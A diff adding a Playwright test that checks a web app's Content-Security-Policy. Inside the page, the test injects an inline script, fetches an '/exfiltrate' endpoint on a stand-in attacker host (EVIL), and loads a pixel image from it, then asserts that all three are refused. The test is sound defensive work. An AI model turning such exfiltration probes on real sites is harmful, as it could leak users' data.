@@ -106,3 +106,27 @@ async function patchAndRead(): Promise<{ reservation: Record<string, unknown> }>
   });
   return (await res.json()) as { reservation: Record<string, unknown> };
 }
+
+test('the served app runs under its policy: an injected inline script, an outside fetch and an outside image are refused', async ({ page, watch }) => {
+  await page.goto('/');
+  await expect(page.getByLabel('Номер телефона', { exact: true })).toBeVisible();
+  const html = await (await fetch(appUrl)).text();
+  expect(html).toMatch(/<meta http-equiv="Content-Security-Policy" content="[^"]*default-src 'self'/);
+
+  const outcome = await page.evaluate(async (evil) => {
+    const s = document.createElement('script');
+    s.textContent = 'window.__inline = 1';
+    document.head.append(s);
+    const fetched = await fetch(`${evil}/exfiltrate`).then(() => 'sent', () => 'refused');
+    const img = await new Promise<string>((resolve) => {
+      const i = new Image();
+      i.onload = () => resolve('loaded');
+      i.onerror = () => resolve('refused');
+      i.src = `${evil}/pixel.png`;
+    });
+    return { inline: (window as unknown as { __inline?: number }).__inline ?? null, fetched, img };
+  }, EVIL);
+  expect(outcome).toEqual({ inline: null, fetched: 'refused', img: 'refused' });
+  expect(watch.foreign).toEqual([]);
+  expect(watch.refusals.length).toBeGreaterThanOrEqual(3);
+});
